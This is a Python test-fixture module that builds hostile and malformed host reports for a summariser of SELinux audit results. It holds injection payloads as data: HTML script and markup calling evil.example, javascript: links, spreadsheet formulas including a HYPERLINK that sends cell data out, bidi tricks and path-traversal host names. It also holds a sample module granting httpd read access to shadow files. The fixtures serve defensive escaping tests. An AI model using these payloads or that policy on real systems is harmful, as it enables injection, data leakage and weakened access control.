"""Hostile and odd hosts for the summariser: their documents, outcomes and
saved standard error, made here rather than stored, and what their rows must
show.

Each case is one host of one reports folder. The summariser's tests check
every case's row in all three summaries, render fleet.md with a real Markdown
renderer, and the fleet test opens the page of the same folder in Chromium.
A host's document is kavrel's JSON as it is today, with the keys that newer
versions add (denial groups, their remedies, findings, unread sources) where
a case has them.
"""

import html.parser
import json
import os
import subprocess

# Markup that would run a script, fetch something or break the table if it
# were taken for anything but text. A script that runs sets window.pwned.
MARKUP = (
    '<img src="http://evil.example/i.png" onerror="window.pwned=1">'
    "<svg onload=window.pwned=2></svg></td></tr></table><script>window.pwned=3</script>"
    '<link rel=stylesheet href="http://evil.example/s.css">'
    "<style>body{background:url(http://evil.example/b.png)}</style>"
    '<meta http-equiv="refresh" content="0;url=http://evil.example/">'
    "<iframe src=\"javascript:parent.pwned=4\"></iframe><!-- "
)
MARKDOWN = (
    "![x](http://evil.example/t.png) [click](javascript:window.pwned=5) <http://evil.example/a> "
    "http://evil.example/b www.evil.example mail@evil.example `code` *em* _em_ ~~gone~~ "
    "$x$ :smile: [^1] &lt;b&gt; a|b \\| \\"
)
BIDI = "\u202egnicrofne"  # shows as "enforcing" where the control is not made visible
INVISIBLE = "a\u200bb\u2066c\u2069d\x07e\x1b[31mf\ufeffg\u00adh"

READ_SHADOW = (
    'avc:  denied  { read } for  pid=1613 comm="cat" name="shadow" dev="vda" ino=304 '
    "scontext=system_u:system_r:httpd_t:s0 tcontext=system_u:object_r:shadow_t:s0 "
    "tclass=file permissive=1"
)


# Every host of the table has these booleans off unless it flips some, so that
# a flipped one shows as drift.
BOOLEANS = ("httpd_can_network_connect", "@SUM(1+1)", "x\u202ey", MARKUP)


def document(present=True, mode="enforcing", booleans=None, flip=(), modules=3,
             denials=((3, READ_SHADOW),), **extra):
    """A kavrel document as a dict; keyword arguments replace or add top-level keys."""
    if booleans is None:
        booleans = [(name, name in flip) for name in BOOLEANS]
    doc = {
        "present": present,
        "current_mode": mode,
        "configured_mode": mode if present else None,
        "policy_type": "default" if present else None,
        "policy_version": "33" if present else None,
        "booleans": [{"name": n, "current": v, "pending": v} for n, v in booleans],
        "warnings": [],
        "selinux_status": {
            "loaded_modules": [{"name": "m%d" % i} for i in range(modules)],
            "avc_denials": [{"count": c, "message": m} for c, m in denials],
        },
    }
    doc.update(extra)
    return doc


# A local module as kavrel offers it: two lines to paste.
MODULE = (
    "printf '%s\\n' 'module kavrel_httpd_t_shadow_t_file 1.0;' 'require { type httpd_t; type shadow_t; class file "
    "read; }' 'allow httpd_t shadow_t:file read;' > kavrel_httpd_t_shadow_t_file.te\n"
    "checkmodule -M -m -o kavrel_httpd_t_shadow_t_file.mod kavrel_httpd_t_shadow_t_file.te && semodule_package -o "
    "kavrel_httpd_t_shadow_t_file.pp -m kavrel_httpd_t_shadow_t_file.mod && semodule -i kavrel_httpd_t_shadow_t_file.pp"
)


def remedy(kind, command, reason="the reason"):
    return {"kind": kind, "command": command, "reason": reason}


def group(source="httpd_t", target="shadow_t", cls="file", perms=("read",), count=3,
          verdict="allow_rule_missing", remedies=(remedy("allow_module", MODULE),), **extra):
    """A denial group as kavrel writes it, its fix the first remedy's command.
    remedies=None: a group of a document written before remedies, whose fix
    (unless `extra` gives one) was the allow rule."""
    g = {"source_type": source, "target_type": target, "class": cls, "permissions": list(perms),
         "count": count, "commands": ["cat"], "names": ["shadow"], "verdict": verdict,
         "booleans": [], "fix": None, "constraint": None, "permissive_domain": False}
    if remedies is None:
        g["fix"] = "allow %s %s:%s { %s };" % (source, target, cls, " ".join(perms))
    else:
        g.update(fix=remedies[0]["command"] if remedies else None, unknown_permissions=[],
                 remedies=[dict(r) for r in remedies])
    g.update(extra)
    return g


def finding(fid, severity, title="a finding", evidence=(), fix=None):
    return {"id": fid, "severity": severity, "title": title, "evidence": list(evidence), "fix": fix}


def text(doc):
    return json.dumps(doc, indent=2) + "\n"


OK = {"status": "ok", "architecture": "x86_64", "exit_status": 0}


class Case:
    """One host: its files and what its row must show.

    files: suffix (".json", ".outcome", ".stderr") to bytes, text, or a
    callable that makes the file at the path it is given. cells: column key to
    the exact text of the row (the summariser's own view, before any output
    format). check: further checks of the row, (row) -> list of problems.
    """

    def __init__(self, name, host, files, cells, check=None):
        self.name, self.host, self.files, self.cells = name, host, files, cells
        self.check = check or (lambda row: [])


def _symlink_to(target):
    return lambda path: os.symlink(target, path)


def _fifo(path):
    os.mkfifo(path)


def _directory(path):
    os.mkdir(path)


def _sparse(size):
    def make(path):
        with open(path, "wb") as f:
            f.truncate(size)
    return make


def _nested(depth):
    return ('{"present": true, "current_mode": "enforcing", "x": ' + "[" * depth + "]" * depth + "}\n")


def _at_most(key, limit):
    def check(row):
        return [] if len(row[key]) <= limit else ["%s is %d long" % (key, len(row[key]))]
    return check


def _details_bounded(row):
    shown = sum(len(m) for _, m in row["denial_list"])
    problems = []
    if len(row["denial_list"]) > 10 or shown > 10 * 500:
        problems.append("the row keeps %d denials, %d characters" % (len(row["denial_list"]), shown))
    if row["denial_total"] != 5000:
        problems.append("denial_total %r" % row["denial_total"])
    return problems


def _huge_remedy_cut(row):
    """Each top group is cut on its own: a long first remedy hides no other group."""
    first, _, second = row["top_denial_groups"].partition(" / ")
    problems = [] if len(first) == 800 and first.endswith("m...") else ["the first group is %d long" % len(first)]
    if second != "1x { read } httpd_t -> shadow_t file: allow_rule_missing (setsebool: setsebool -P b on)":
        problems.append("the second group shows as %r" % second)
    return problems


def cases(scratch):
    """The cases; `scratch` is a directory for files that symbolic links point to."""
    outside = os.path.join(scratch, "outside.json")
    with open(outside, "w") as f:
        f.write(text(document()))
    formula = '=HYPERLINK("http://evil.example/?"&A1,"click")'
    huge = "p" * 1_000_000
    many = [(1, "avc:  denied  { read } " + "x" * 2000)] * 5000
    return [
        # One host never stops the summary: these fail alone, or show escapes.
        Case("nested 1,000 levels deep", "deep", {".json": _nested(1000), ".outcome": OK},
             {"status": "failed", "reason": "the document is nested too deeply to read"}),
        Case("a lone surrogate in a string", "surrogate",
             {".json": text(document(policy_type="\ud800")),
              ".outcome": {"status": "ok", "architecture": "x86_64\udfff"}},
             {"status": "ok", "policy_type": "\\ud800", "architecture": "x86_64\\udfff"}),
        Case("a lone surrogate in the architecture of a failed host", "surrogate-arch",
             {".outcome": {"status": "failed", "architecture": "\ud800",
                           "reason": "no kavrel executable for architecture \ud800"}},
             {"status": "failed", "architecture": "\\ud800",
              "reason": "no kavrel executable for architecture \\ud800"}),
        Case("more values than a document may hold", "values",
             {".json": '{"present": true, "current_mode": "x", "v": [' + "[]," * 2_000_001 + "[]]}",
              ".outcome": OK},
             {"status": "failed", "reason": "the document holds more than 4000000 values"}),
        # Spreadsheet formulas: neutralised in the CSV (checked there), numbers kept.
        Case("formulas", "=1+1",
             {".json": text(document(mode="-2+3", policy_type=formula,
                                     configured_mode="+cmd|' /C calc'!A0",
                                     flip=("@SUM(1+1)",))),
              ".outcome": OK},
             {"current_mode": "-2+3", "policy_type": formula, "configured_mode": "+cmd|' /C calc'!A0",
              "boolean_drift": "@SUM(1+1)=on", "policy_version": "33", "loaded_modules": "3"}),
        # Markup in every kind of field, the top table and the details included.
        Case("markup", "<b>db</b>",
             {".json": text(document(policy_type=MARKUP, configured_mode=MARKDOWN,
                                     flip=(MARKUP,),
                                     denials=[(2, READ_SHADOW.replace('comm="cat"', 'comm="%s"' % MARKUP))],
                                     avc_denial_groups=[group(source=MARKUP, remedies=None, fix=MARKDOWN)],
                                     findings=[finding(MARKUP, "high", MARKDOWN, [MARKUP], MARKUP)])),
              ".outcome": OK, ".stderr": MARKUP},
             {"status": "ok", "present": "yes"},
             _at_most("policy_type", 300)),
        Case("markdown", "mark|down",
             {".json": text(document(policy_type=MARKDOWN, configured_mode=MARKDOWN,
                                     findings=[finding(MARKDOWN, "medium")])),
              ".outcome": OK},
             {"policy_type": MARKDOWN.replace("  ", " "), "findings": "1 (medium)"}),
        # A first remedy is host text too: a command of several lines, the
        # reason of the kind none, the kind itself.
        Case("hostile first remedies", "remedies",
             {".json": text(document(avc_denial_groups=[
                 group(remedies=[remedy("allow_module", '<img src=x onerror="window.pwned=6">\n'
                                        "=cmd|' /C calc'!A0\n\n`x` *y* [z](http://evil.example/) \u202e\r\n@SUM(1)")]),
                 group(count=2, verdict="constraint",
                       remedies=[remedy("none", "not shown", "<script>window.pwned=7</script>\n| a | b |")]),
                 group(count=1, remedies=[remedy("<b>k</b>", "restorecon -v '/srv/a  b'"), remedy("none", None)]),
             ])), ".outcome": OK},
             {"status": "ok", "top_denial_groups": " / ".join([
                 '3x { read } httpd_t -> shadow_t file: allow_rule_missing (allow_module: <img src=x '
                 'onerror="window.pwned=6">; =cmd|\' /C calc\'!A0; `x` *y* [z](http://evil.example/) \\u202e; '
                 "@SUM(1))",
                 "2x { read } httpd_t -> shadow_t file: constraint (none: <script>window.pwned=7</script> | a | b |)",
                 "1x { read } httpd_t -> shadow_t file: allow_rule_missing (<b>k</b>: restorecon -v '/srv/a b')"])}),
        # Invisible and reordering characters as visible escapes.
        Case("bidirectional and invisible characters", "bidi\u202e",
             {".json": text(document(configured_mode=BIDI, policy_type=INVISIBLE,
                                     flip=("x\u202ey",))),
              ".outcome": OK},
             {"host": "bidi\\u202e", "configured_mode": "\\u202egnicrofne",
              "policy_type": "a\\u200bb\\u2066c\\u2069d\\u0007e\\u001b[31mf\\ufeffg\\u00adh",
              "boolean_drift": "x\\u202ey=on"}),
        # Sizes: cells, details and documents bounded.
        Case("a 1 MB policy type and 5,000 denials of 2,000 characters", "huge",
             {".json": text(document(policy_type=huge, denials=many)), ".outcome": OK},
             {"status": "ok", "policy_type": "p" * 297 + "...", "denials": "5000"},
             _details_bounded),
        Case("a first remedy of 1 MB in lines, then another group", "huge-remedy",
             {".json": text(document(avc_denial_groups=[
                 group(remedies=[remedy("allow_module", ("m" * 400 + "\n") * 2500)]),
                 group(count=1, remedies=[remedy("setsebool", "setsebool -P b on")])])), ".outcome": OK},
             {"status": "ok", "denials": "4"}, _huge_remedy_cut),
        Case("a document over the size limit", "over-64mib",
             {".json": _sparse(64 * 1024 * 1024 + 1), ".outcome": OK},
             {"status": "failed", "reason": "the document is larger than 64 MiB (67108865 bytes)"}),
        # What the playbook leaves in the run conditions its own test drives.
        Case("interrupted: the previous files stay, the staged ones are not a host", "interrupted",
             {".json": text(document(mode="permissive")), ".outcome": OK,
              "staged": lambda path: None},
             {"status": "ok", "current_mode": "permissive"}),
        Case("no directory where programs may run", "noexec",
             {".outcome": {"status": "failed", "architecture": "x86_64",
                           "reason": "no directory on the host where programs may run: tried /tmp "
                                     "(programs may not run there), /var/tmp (programs may not run there)"}},
             {"status": "failed"}),
        Case("privileged reads refused, as the document records them", "partial",
             {".json": text(document(unread_sources=[
                 {"source": "sudo semodule -l", "reason": "sudo asked for a password and there is no terminal"},
                 {"source": "sudo dmesg", "reason": "sudo asked for a password and there is no terminal"}])),
              ".outcome": OK,
              ".stderr": "    \u2717 Failed to switch to PERMISSIVE mode (requires root)\n"},
             {"status": "partial", "reason": "could not read sudo semodule -l (sudo asked for a password "
                                             "and there is no terminal); could not read sudo dmesg (sudo "
                                             "asked for a password and there is no terminal)"}),
        Case("privileged reads refused, from the standard error", "partial-stderr",
             {".json": text(document()), ".outcome": OK,
              ".stderr": "The program will ask for your sudo password.\n"
                         "    \u2717 Failed to switch to PERMISSIVE mode (requires root)\n"},
             {"status": "partial",
              "reason": "sudo setenforce 0 was refused, so the host was read in enforcing mode"}),
        Case("the document's own record wins over the standard error", "unread-none",
             {".json": text(document(unread_sources=[])), ".outcome": OK,
              ".stderr": "    \u2717 Failed to switch to PERMISSIVE mode (requires root)\n"},
             {"status": "ok"}),
        Case("timed out", "slow",
             {".outcome": {"status": "failed", "architecture": "x86_64", "reason": "timed out after 3 s"}},
             {"status": "failed", "reason": "timed out after 3 s"}),
        # Host names that are paths or hidden: encoded file names, the inventory name shown.
        Case("a host name that leaves the folder", "../escape",
             {".json": text(document()), ".outcome": OK}, {"host": "../escape", "status": "ok"}),
        Case("a host name with a slash", "dc1/web02",
             {".json": text(document()), ".outcome": OK}, {"host": "dc1/web02", "status": "ok"}),
        Case("a hidden host name", ".hidden",
             {".json": text(document()), ".outcome": OK}, {"host": ".hidden", "status": "ok"}),
        Case("a host name with a percent sign", "100%",
             {".json": text(document()), ".outcome": OK}, {"host": "100%", "status": "ok"}),
        Case("unreachable, with its reason", "unreachable",
             {".outcome": {"status": "unreachable",
                           "reason": "ssh: connect to host 10.0.0.9 port 22: Connection refused"}},
             {"status": "unreachable", "reason": "ssh: connect to host 10.0.0.9 port 22: Connection refused"}),
        # What summarize opens: regular files only, never through a link.
        Case("the document a link to /dev/zero", "dev-zero",
             {".json": _symlink_to("/dev/zero"), ".outcome": OK},
             {"status": "failed", "reason": "the document is a symbolic link"}),
        Case("the document a link to a document elsewhere", "link",
             {".json": _symlink_to(outside), ".outcome": OK},
             {"status": "failed", "reason": "the document is a symbolic link"}),
        Case("the document a FIFO, the standard error one too", "fifo",
             {".json": _fifo, ".stderr": _fifo, ".outcome": OK},
             {"status": "failed", "reason": "the document is not a regular file"}),
        Case("the document a directory", "directory",
             {".json": _directory, ".outcome": OK},
             {"status": "failed", "reason": "the document is not a regular file"}),
        Case("the outcome a link", "outcome-link",
             {".json": text(document()), ".outcome": _symlink_to(outside)},
             {"status": "failed", "reason": "the outcome file is a symbolic link"}),
        Case("a document with the new keys of the wrong types", "wrong-types",
             {".json": text(document(avc_denial_groups={"x": 1}, findings="high", unread_sources=[1, None],
                                     selinux_status={"avc_denials": [{"count": [[[]]], "message": 5}]})),
              ".outcome": OK},
             {"status": "ok", "findings": "", "top_denial_groups": "", "denials": "?", "top_denial": "?x"}),
    ]


def write_outcome(path, outcome):
    with open(path, "w") as f:
        # As Ansible's to_json writes it: ASCII, lone surrogates escaped.
        f.write(json.dumps(outcome) + "\n")


def load_summarize():
    """The summariser's package (fleet/kavrel_fleet) as one namespace: every
    name of its modules, for the tests."""
    import importlib
    import sys
    import types

    sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))
    merged = types.ModuleType("summarize")
    for name in ("reading", "text", "rows", "totals", "csv_out", "markdown", "page", "folder", "commit", "cli"):
        module = importlib.import_module("kavrel_fleet." + name)
        merged.__dict__.update({k: v for k, v in vars(module).items() if not k.startswith("__")})
    return merged


def build(folder, scratch):
    """Writes every case's files into `folder` (the host list first, in case
    order) and returns the cases."""
    summarize = load_summarize()
    all_cases = cases(scratch)
    names = [summarize.encode_name(c.host) for c in all_cases]
    with open(os.path.join(folder, "fleet-hosts.txt"), "w") as f:
        f.write("".join(n + "\n" for n in names))
    os.makedirs(os.path.join(folder, ".incoming"), exist_ok=True)
    for name, case in zip(names, all_cases):
        for suffix, content in case.files.items():
            if suffix == "staged":  # half-fetched by an interrupted run
                with open(os.path.join(folder, ".incoming", name + ".json"), "w") as f:
                    f.write('{"present": true, "current_mode": "enf')
                continue
            path = os.path.join(folder, name + suffix)
            if callable(content):
                content(path)
            elif isinstance(content, dict):
                write_outcome(path, content)
            else:
                with open(path, "wb") as f:
                    f.write(content.encode("utf-8", "surrogatepass") if isinstance(content, str) else content)
    return all_cases


class _RenderedTables(html.parser.HTMLParser):
    def __init__(self):
        super().__init__(convert_charrefs=True)
        self.tags, self.tables, self.cell = [], [], None

    def handle_starttag(self, tag, attrs):
        self.tags.append((tag, attrs))
        if tag == "table":
            self.tables.append([])
        elif tag == "tr":
            self.tables[-1].append([])
        elif tag in ("td", "th"):
            self.cell = ""

    def handle_endtag(self, tag):
        if tag in ("td", "th"):
            self.tables[-1][-1].append(self.cell)
            self.cell = None

    def handle_data(self, data):
        if self.cell is not None:
            self.cell += data


def render_markdown(markdown, unsafe=False):
    """fleet.md through Debian's cmark-gfm with GitHub's extensions: the tags
    of the HTML, as (tag, attributes), and its tables as lists of rows of cell
    texts (header row first)."""
    run = subprocess.run(
        ["cmark-gfm"] + (["--unsafe"] if unsafe else [])
        + ["-e", "table", "-e", "autolink", "-e", "strikethrough", "-e", "tagfilter", "-e", "tasklist"],
        input=markdown, capture_output=True, text=True, check=True)
    parser = _RenderedTables()
    parser.feed(run.stdout)
    parser.close()
    return parser.tags, parser.tables
